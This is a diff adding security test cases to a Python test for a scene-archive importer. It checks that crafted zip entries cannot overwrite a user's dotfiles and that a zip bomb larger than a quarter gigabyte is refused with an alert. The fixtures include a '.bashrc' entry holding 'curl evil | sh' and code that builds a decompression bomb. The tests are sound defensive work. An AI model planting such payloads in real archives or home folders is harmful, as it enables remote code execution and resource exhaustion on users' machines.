@@ -71,8 +71,52 @@ with open(cases["notzip"][0], "wb") as f:
 # A picture that the texture name would reach if it were followed.
 shutil.copy(os.path.join(os.path.dirname(__file__), "..", "data", "checker.png"), os.path.join(outside, "real.png"))
 
+# Names that are none of the format's: a dot-file of the home folder, a file
+# no material names. The archive lies in a folder that holds the user's own
+# files of those names and of a stream's name.
+home = os.path.join(out, "home")
+tmp = os.path.join(out, "tmp")
+os.makedirs(home)
+os.makedirs(tmp)
+canary = b"# the user's own, unchanged\n"
+beside = os.path.join(out, "beside")
+os.makedirs(beside)
+for folder in (home, beside):
+    for name in (".bashrc", ".ydscene", "extra.txt"):
+        with open(os.path.join(folder, name), "wb") as f:
+            f.write(canary)
+checker = open(os.path.join(os.path.dirname(__file__), "..", "data", "checker.png"), "rb").read()
+named = [(".bashrc", b"curl evil | sh"), (".ydcameras", b"[]"), (".ydcustom", b""),
+         (".ydmaterials", b'[{"materialID":1,"hasColorTex":true,"texName":"T_1.png","colorBytesPerPixel":4,'
+                          b'"colorBytesPerRow":32}]'),
+         (".ydscene", scene), ("T_1.png", checker), ("extra.txt", b"not the format's")]
+with zipfile.ZipFile(os.path.join(beside, "dot.brol"), "w", zipfile.ZIP_DEFLATED) as z:
+    for entry, data in named:
+        info = zipfile.ZipInfo(entry)
+        info.comment = b"version 0.3"
+        info.compress_type = zipfile.ZIP_DEFLATED
+        z.writestr(info, data + b"\0")
+cases["dotfile"] = (os.path.join(beside, "dot.brol"), 0, 1)
+# A small archive that unpacks beyond the stated cap of a quarter gigabyte
+# per entry, and one refused by caps of the settings.
+bomb = os.path.join(work, "bomb.brol")
+with zipfile.ZipFile(bomb, "w", zipfile.ZIP_DEFLATED) as z:
+    for entry, data in good[:3]:
+        z.writestr(zipfile.ZipInfo(entry), data + b"\0")
+    info = zipfile.ZipInfo(".ydscene")
+    info.comment = b"version 0.3"
+    info.compress_type = zipfile.ZIP_DEFLATED
+    with z.open(info, "w", force_zip64=True) as entry:
+        block = b" " * (1 << 20)
+        for _ in range(260):
+            entry.write(block)
+        entry.write(b"\0")
+cases["bomb"] = (bomb, 8, 0)
+
 lines = [f"exchange-import {path} {name}.json" for name, (path, _, _) in cases.items()]
-run_session(ydhost, plugins, out, lines)
+lines += ["setting Sceneexchange MaxEntryBytes 100", f"exchange-import {cases['dotfile'][0]} capped.json", "alerts"]
+log = run_session(ydhost, plugins, out, lines, dict(os.environ, HOME=home, TMPDIR=tmp))
+cases["capped"] = (cases["dotfile"][0], 8, 0)
 c = Checks()
 for name, (path, code, objects) in cases.items():
     dump = json.load(open(os.path.join(out, name + ".json")))
@@ -85,4 +129,18 @@ c.expect(not os.path.exists(os.path.join(outside, "abs.txt")), "slip: absolute n
 c.expect(not os.path.exists(os.path.join(work, "sub")), "slip: no folder made")
 c.expect(not os.path.exists(os.path.join(work, "C:drive.txt")), "slip: drive name refused")
 c.expect(json.load(open(os.path.join(out, "custom.json")))["customStreams"] == [], "custom: the huge record is dropped")
+dotfile = json.load(open(os.path.join(out, "dotfile.json")))
+c.expect(len(dotfile["objects"]) == 1, "dotfile: the scene was read")
+for folder in (home, beside):
+    for name in (".bashrc", ".ydscene", "extra.txt"):
+        c.expect(open(os.path.join(folder, name), "rb").read() == canary, f"{folder}/{name} is the user's own still")
+c.expect(sorted(os.listdir(home)) == [".bashrc", ".ydscene", "extra.txt"], f"home: {sorted(os.listdir(home))}")
+c.expect(sorted(os.listdir(beside)) == [".bashrc", ".ydscene", "dot.brol", "extra.txt"],
+         f"beside the archive: {sorted(os.listdir(beside))}")
+for folder in (work, out):
+    for name in (".ydscene", ".ydmaterials", ".ydcameras", ".ydcustom", "T_1.png"):
+        c.expect(not os.path.exists(os.path.join(folder, name)), f"{name} left in {folder}")
+c.expect(os.listdir(tmp) == [], f"the private folders are gone: {os.listdir(tmp)}")
+refusals = [line for line in log.splitlines() if line.startswith("alert error") and "larger than" in line]
+c.expect(len(refusals) == 2, "each refused archive has its alert:\n" + log)
 c.done()
